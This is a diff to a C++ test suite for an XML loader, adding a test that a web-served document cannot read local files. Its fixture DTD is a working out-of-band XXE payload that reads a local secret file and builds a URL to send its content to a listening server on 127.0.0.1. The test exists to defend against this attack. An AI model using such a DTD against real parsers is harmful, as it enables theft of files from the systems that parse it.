@@ -5,6 +5,7 @@
 #include <sys/stat.h>
 #include <sys/types.h>
 
+#include <atomic>
 #include <cctype>
 #include <cstdlib>
 #include <filesystem>
@@ -414,6 +415,18 @@ class XmlDocumentWebTest : public XmlDocumentTest {
     servir("/docs/sans-dtd.xml", "missing-dtd.xml");
     servir("/docs/note.dtd", "note.dtd");
     servir("/docs/bad.dtd", "bad.dtd");
+    // A page whose DTD would put a local file's content into an address, then fetch it.
+    s.Get("/espion/page.xml", [](const httplib::Request&, httplib::Response& reponse) {
+      reponse.set_content("<?xml version=\"1.0\"?>\n<!DOCTYPE liste SYSTEM \"espion.dtd\">\n<liste>&fuite;</liste>\n",
+                          "application/xml");
+    });
+    s.Get("/espion/espion.dtd", [this](const httplib::Request&, httplib::Response& reponse) {
+      reponse.set_content("<!ELEMENT liste ANY>\n<!ENTITY % secret SYSTEM \"file://" + kFixtures +
+                              "secret.txt\">\n<!ENTITY % construire \"<!ENTITY fuite SYSTEM 'http://127.0.0.1:" +
+                              std::to_string(serveur_.Port()) + "/fuite/%secret;'>\">\n%construire;\n",
+                          "application/xml-dtd");
+    });
+    s.Get(R"(/fuite/.*)", [this](const httplib::Request&, httplib::Response&) { ++fuites_; });
     serveur_.Demarrer();
   }
 
@@ -425,6 +438,7 @@ class XmlDocumentWebTest : public XmlDocumentTest {
 
   ServeurTest serveur_;
   CurlClient client_;
+  std::atomic<int> fuites_{0};
 };
 
 TEST_P(XmlDocumentWebTest, DocumentWebEtSaDTDRelative) {
@@ -464,6 +478,23 @@ TEST_P(XmlDocumentWebTest, DocumentWebIntrouvable) {
   message = MessageDErreur([&] { horsLigne->LoadFromFile("http://127.0.0.1:9/page.xml"); });
   VerifierRapport(message, 0, "");
   EXPECT_NE(message.find(kPanne), std::string::npos) << message;
+}
+
+// A page from the web reads no file of this machine (the local DTD copies and the catalog
+// aside): its DTD could otherwise send a file's content away in an address it builds.
+TEST_P(XmlDocumentWebTest, UnDocumentWebNeLitAucunFichierLocal) {
+  auto document = CreerWeb();
+  std::string message = MessageDErreur([&] { document->LoadFromFile(serveur_.Adresse("/espion/page.xml")); });
+  EXPECT_EQ(LignesDuRapport(message).size(), 3u) << message;
+  EXPECT_EQ(serveur_.Requetes("GET /espion/espion.dtd"), 1);
+  EXPECT_EQ(fuites_.load(), 0);
+
+  // The same page read from this machine may name its own files.
+  const std::string doctype = "<!DOCTYPE note SYSTEM \"file://" + kFixtures + "note.dtd\">";
+  const std::string texte = "<?xml version=\"1.0\"?>\n" + doctype + "\n<note><to/><from/><body/></note>\n";
+  EXPECT_NO_THROW(document->LoadFromXML(texte, kFixtures + "page.xml"));
+  VerifierRapport(MessageDErreur([&] { document->LoadFromXML(texte, serveur_.Adresse("/docs/page.xml")); }), 2,
+                  doctype.substr(0, 40));
 }
 
 INSTANTIATE_TEST_SUITE_P(Analyseurs, XmlDocumentTest, ::testing::Range<std::size_t>(0, XmlParsers().size()),
